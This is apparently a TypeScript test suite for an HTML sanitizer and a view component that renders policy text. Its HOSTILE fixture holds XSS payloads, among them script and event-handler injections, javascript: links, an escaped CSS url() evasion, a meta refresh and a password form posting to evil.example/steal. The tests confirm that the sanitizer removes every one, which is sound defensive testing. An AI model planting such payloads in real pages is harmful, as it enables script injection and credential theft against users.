/*
 * Feeds one policy text full of active content through sanitizeHtml and through the view that
 * shows it. The first group parses the sanitized markup again and looks at the resulting elements,
 * so it tests what a browser would build rather than how the string is written. The second renders
 * the same text and clicks in it, checking which taps reach the caller.
 */
import { fireEvent, render, screen } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';
import { sanitizeHtml } from './sanitize_html';
import { SanitizedHtmlView } from './sanitized_html_view';

// What a hostile policy text may carry, each piece beside plain formatted text.
const HOSTILE = [
  '<h2>Terms</h2>',
  '<p id="root">Read <strong>all</strong> of it.</p>',
  '<script>window.__ran = 1</script>',
  '<img src="https://tracker.example/p.gif" onerror="window.__ran = 2">',
  '<p onclick="window.__ran = 3" onmouseover="window.__ran = 4">hover</p>',
  '<a target="_blank" href="javascript:window.__ran=5">js link</a>',
  '<a target="_blank" href="https://pelora.example/terms">site</a>',
  '<a href="mailto:help@pelora.example">mail</a>',
  '<iframe src="https://evil.example/"></iframe>',
  '<form action="https://evil.example/steal"><input name="password"><button>send</button></form>',
  '<p style="background:url(https://tracker.example/bg.png)">bg</p>',
  '<p style="background:u\\72l(https://tracker.example/bg.png)">escaped</p>',
  '<p style="color: red">red</p>',
  '<style>body{background:url(https://tracker.example/s.png)}</style>',
  '<svg><a href="javascript:alert(1)"><text>svg</text></a></svg>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
].join('');

/**
 * The box is never attached to the document, so the parsed elements stay out of what `screen`
 * finds in the view tests.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('sanitizeHtml', () => {
  // Sanitized once while the tests are being collected; both tests below share the result and only
  // read it.
  const clean = parse(sanitizeHtml(HOSTILE));

  it('keeps the formatted text and the links the launcher would open', () => {
    expect(clean.querySelector('h2')?.textContent).toBe('Terms');
    expect(clean.querySelector('strong')?.textContent).toBe('all');
    const site = [...clean.querySelectorAll('a')].find((a) => a.textContent === 'site');
    expect(site?.getAttribute('href')).toBe('https://pelora.example/terms');
    expect(site?.getAttribute('target')).toBe('_blank');
    // The source link has a target but no rel, so this value must have been added by the
    // sanitizer.
    expect(site?.getAttribute('rel')).toBe('noopener noreferrer');
    const mail = [...clean.querySelectorAll('a')].find((a) => a.textContent === 'mail');
    expect(mail?.getAttribute('href')).toBe('mailto:help@pelora.example');
    // The page's content security policy refuses inline styles, so none are kept.
    expect(clean.querySelector('[style]')).toBeNull();
    expect([...clean.querySelectorAll('p')].map((p) => p.textContent)).toContain('red');
  });

  it('drops whatever could run, submit or fetch', () => {
    // Each of these tags occurs in HOSTILE; the second argument to expect names the one that
    // failed.
    for (const tag of ['script', 'img', 'iframe', 'form', 'input', 'button', 'style', 'svg', 'meta']) {
      expect(clean.querySelector(tag), tag).toBeNull();
    }
    // Attributes are gathered from every element left, since a handler may sit on a tag that is
    // itself allowed, as on the "hover" paragraph.
    const attributes = [...clean.querySelectorAll('*')].flatMap((e) => e.getAttributeNames());
    expect(attributes.filter((a) => a.startsWith('on') || a === 'src' || a === 'action')).toEqual([]);
    // The escaped spelling is searched for as well, because CSS reads u\72l as url.
    expect(clean.innerHTML).not.toMatch(/javascript:|url\(|u\\72l|tracker\.example/i);
    // The link itself stays with its text; only its address is gone.
    const jsLink = [...clean.querySelectorAll('a')].find((a) => a.textContent === 'js link');
    expect(jsLink?.hasAttribute('href')).toBe(false);
    // An id can no longer stand for one of the app's own elements.
    expect(clean.querySelector('#root')).toBeNull();
  });

  // Input that is not a string, such as null or an object, reads as empty text instead of
  // throwing.
  it.each([
    ['', ''],
    [null, ''],
    [{ html: '<p>x</p>' }, ''],
    ['<p>plain</p>', '<p>plain</p>'],
  ])('reads %j as %j', (input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected);
  });
});

describe('SanitizedHtmlView', () => {
  it('hands a tapped link to the caller and never follows it itself', () => {
    const onLinkTap = vi.fn();
    render(<SanitizedHtmlView html={HOSTILE} onLinkTap={onLinkTap} testID="html" />);
    const site = screen.getByText('site');
    // fireEvent returns false when a handler called preventDefault, so this shows that the browser
    // would not follow the link.
    const notPrevented = fireEvent.click(site);
    expect(notPrevented).toBe(false);
    expect(onLinkTap).toHaveBeenCalledWith('https://pelora.example/terms');

    onLinkTap.mockClear();
    // A link without an address is still held back but reports nothing, while a click on the
    // heading passes through untouched.
    expect(fireEvent.click(screen.getByText('js link'))).toBe(false);
    expect(fireEvent.click(screen.getByText('Terms'))).toBe(true);
    expect(onLinkTap).not.toHaveBeenCalled();
    // Each script in HOSTILE sets a different number here, so a value would tell which one ran.
    expect((window as { __ran?: number }).__ran).toBeUndefined();
  });
});
